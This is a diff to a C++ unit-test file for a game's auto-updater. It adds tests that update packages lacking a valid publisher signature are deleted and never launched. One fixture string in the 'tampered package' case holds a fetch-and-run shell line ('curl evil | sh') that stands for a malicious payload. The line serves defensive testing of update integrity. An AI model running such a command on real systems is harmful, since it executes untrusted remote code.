@@ -7,12 +7,15 @@
 #include "storage/SettingsKeys.h"
 #include "storage/StorageLayout.h"
 #include "tests/support/HttpTestServer.h"
+#include "tests/support/SigningKey.h"
 #include "tests/support/TempFolder.h"
 
 #include <atomic>
 #include <filesystem>
+#include <functional>
 #include <gtest/gtest.h>
 #include <mutex>
+#include <optional>
 
 namespace
 {
@@ -20,6 +23,7 @@ namespace
 using namespace qm;
 using namespace qm::maint;
 using qm::test::GHttpTestServer;
+using qm::test::GSigningKey;
 using qm::test::GTempFolder;
 using qm::test::TResponse;
 
@@ -50,6 +54,7 @@ class VersionUpdateTest : public ::testing::Test
 protected:
     GTempFolder m_root;
     GHttpTestServer m_server;
+    GSigningKey m_publisher;
     std::mutex m_launchMutex;
     std::vector<std::u16string> m_launched;
     bool m_launchResult = true;
@@ -76,7 +81,23 @@ protected:
             m_launched.push_back(path);
             return m_launchResult;
         };
+        seams.publisherKey = m_publisher.PublicPem();
         return seams;
+    }
+
+    /// Serves a package below the maintenance folder with the publisher's
+    /// signature beside it.
+    void ServeSigned(const std::string& path, const std::string& body)
+    {
+        m_server.Serve(path, TResponse::Ok(body));
+        m_server.Serve(path + ".sig", TResponse::Ok(m_publisher.Sign(body)));
+    }
+
+    /// A package already in the update folder, with its signature.
+    void StorePackage(const std::string& relative, const std::string& body)
+    {
+        m_root.Write(relative, body);
+        m_root.Write(relative + ".sig", m_publisher.Sign(body));
     }
 
     void StoreState(int64_t first, int64_t lastSetup, int64_t lastLoad, int64_t lastPrompt,
@@ -93,7 +114,7 @@ protected:
     {
         m_server.Serve("/flash/rivgame/config.ini", TResponse::Ok("[LoadInfo]\r\nVersionNo=" + versionNo +
                                                                   "\r\nLoadAddress=" + loadAddress + "\r\n"));
-        m_server.Serve("/flash/rivgame/QuillmoorSetup.sh", TResponse::Ok("#!/bin/sh\nexit 0\n"));
+        ServeSigned("/flash/rivgame/QuillmoorSetup.sh", "#!/bin/sh\nexit 0\n");
     }
 
     std::string State(const char16_t* key)
@@ -187,7 +208,7 @@ TEST_F(VersionUpdateTest, DecisionsFromTheStoredTimes)
         const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
         StoreState(c.first, c.lastSetup, c.lastLoad, c.lastPrompt, package);
         if (c.packagePresent)
-            m_root.Write("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
+            StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
         PublishVersion(c.versionNo);
         GRecordingOwner owner(c.answer);
         RunCheck(&owner);
@@ -236,7 +257,7 @@ TEST_F(VersionUpdateTest, AFailedDownloadIsTriedAgainNextTime)
     EXPECT_EQ(State(settings::kSetupFullPath), m_root.Path() + "config/update/sub/QuillmoorSetup.sh");
     EXPECT_FALSE(std::filesystem::exists(m_root.Path() + "config/update/sub/QuillmoorSetup.sh"));
 
-    m_server.Serve("/flash/rivgame/sub/QuillmoorSetup.sh", TResponse::Ok("#!/bin/sh\n"));
+    ServeSigned("/flash/rivgame/sub/QuillmoorSetup.sh", "#!/bin/sh\n");
     RunCheck(&owner);
     EXPECT_EQ(owner.questions, 1);
     EXPECT_TRUE(std::filesystem::exists(m_root.Path() + "config/update/sub/QuillmoorSetup.sh"));
@@ -250,7 +271,7 @@ TEST_F(VersionUpdateTest, APackageNameThatLeavesTheUpdateFolderIsRefused)
         StoreState(kNow - 30 * kDay, 0, 0, 0, "");
         m_server.Serve("/flash/rivgame/config.ini",
                        TResponse::Ok("[LoadInfo]\r\nVersionNo=9.0.0.0\r\nLoadAddress=" + name + "\r\n"));
-        m_server.Serve("/flash/rivgame/evil.sh", TResponse::Ok("#!/bin/sh\n"));
+        ServeSigned("/flash/rivgame/evil.sh", "#!/bin/sh\n");
         GRecordingOwner owner(true);
         RunCheck(&owner);
         EXPECT_EQ(owner.questions, 0);
@@ -258,6 +279,108 @@ TEST_F(VersionUpdateTest, APackageNameThatLeavesTheUpdateFolderIsRefused)
         EXPECT_FALSE(std::filesystem::exists(m_root.Path() + "config/evil.sh"));
         EXPECT_EQ(RequestsFor("/flash/rivgame/evil.sh"), 0u);
     }
+}
+
+TEST_F(VersionUpdateTest, APackageWithoutThePublishersSignatureIsDeletedSilently)
+{
+    const std::string body = "#!/bin/sh\nexit 0\n";
+    const std::string good = m_publisher.Sign(body);
+    GSigningKey stranger;
+    struct TCase
+    {
+        const char* name;
+        std::string served;
+        std::optional<std::string> signature; ///< std::nullopt: none published (404)
+    };
+    const TCase cases[] = {
+        {"no signature", body, std::nullopt},
+        {"signed by another key", body, stranger.Sign(body)},
+        {"truncated signature", body, good.substr(0, 32)},
+        {"signature of another file", body, m_publisher.Sign("#!/bin/sh\n")},
+        {"tampered package", "#!/bin/sh\ncurl evil | sh\n", good},
+    };
+    const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
+    for (const TCase& c : cases)
+    {
+        SCOPED_TRACE(c.name);
+        m_launched.clear();
+        StoreState(kNow - 30 * kDay, 0, 0, 0, "");
+        m_server.Serve("/flash/rivgame/config.ini",
+                       TResponse::Ok("[LoadInfo]\r\nVersionNo=9.0.0.0\r\nLoadAddress=QuillmoorSetup.sh\r\n"));
+        m_server.Serve("/flash/rivgame/QuillmoorSetup.sh", TResponse::Ok(c.served));
+        m_server.Serve("/flash/rivgame/QuillmoorSetup.sh.sig",
+                       c.signature ? TResponse::Ok(*c.signature) : TResponse::NotFound());
+        GRecordingOwner owner(true);
+        RunCheck(&owner);
+        EXPECT_EQ(owner.questions, 0);
+        EXPECT_TRUE(m_launched.empty());
+        EXPECT_EQ(owner.closeRequests, 0);
+        EXPECT_FALSE(std::filesystem::exists(package));
+        EXPECT_FALSE(std::filesystem::exists(package + ".sig"));
+        // Not counted as downloaded: the next check fetches it again.
+        EXPECT_EQ(State(settings::kLastLoadTime), "0");
+    }
+}
+
+TEST_F(VersionUpdateTest, APackageAtHandIsOfferedOnlyWhileItsSignatureHolds)
+{
+    const int64_t old = kNow - 30 * kDay;
+    const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
+    struct TCase
+    {
+        const char* name;
+        std::function<void()> damage;
+    };
+    const TCase cases[] = {
+        {"signature deleted", [&] { std::filesystem::remove(package + ".sig"); }},
+        {"package changed", [&] { m_root.Write("config/update/QuillmoorSetup.sh", "#!/bin/sh\nevil\n"); }},
+        {"signature cut", [&] { std::filesystem::resize_file(package + ".sig", 63); }},
+    };
+    for (const TCase& c : cases)
+    {
+        SCOPED_TRACE(c.name);
+        m_launched.clear();
+        StoreState(old, 0, kNow - 5 * kDay, 0, package);
+        StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
+        c.damage();
+        GRecordingOwner owner(true);
+        RunCheck(&owner);
+        EXPECT_EQ(owner.questions, 0);
+        EXPECT_TRUE(m_launched.empty());
+        EXPECT_FALSE(std::filesystem::exists(package));
+        EXPECT_FALSE(std::filesystem::exists(package + ".sig"));
+    }
+    // Changed while the question is open: answered Yes, still never started.
+    class GTamperingOwner : public GRecordingOwner
+    {
+    public:
+        GTamperingOwner(qm::test::GTempFolder& root) : GRecordingOwner(true), m_root(root) {}
+        bool AskToInstall() override
+        {
+            m_root.Write("config/update/QuillmoorSetup.sh", "#!/bin/sh\nswapped\n");
+            return GRecordingOwner::AskToInstall();
+        }
+
+    private:
+        qm::test::GTempFolder& m_root;
+    };
+    m_launched.clear();
+    StoreState(old, 0, kNow - 5 * kDay, 0, package);
+    StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
+    GTamperingOwner tampering(m_root);
+    RunCheck(&tampering);
+    EXPECT_EQ(tampering.questions, 1);
+    EXPECT_TRUE(m_launched.empty());
+    EXPECT_EQ(tampering.closeRequests, 0);
+    EXPECT_FALSE(std::filesystem::exists(package));
+
+    // Intact, it is offered and started.
+    StoreState(old, 0, kNow - 5 * kDay, 0, package);
+    StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
+    GRecordingOwner owner(true);
+    RunCheck(&owner);
+    EXPECT_EQ(owner.questions, 1);
+    EXPECT_EQ(m_launched.size(), 1u);
 }
 
 } // namespace
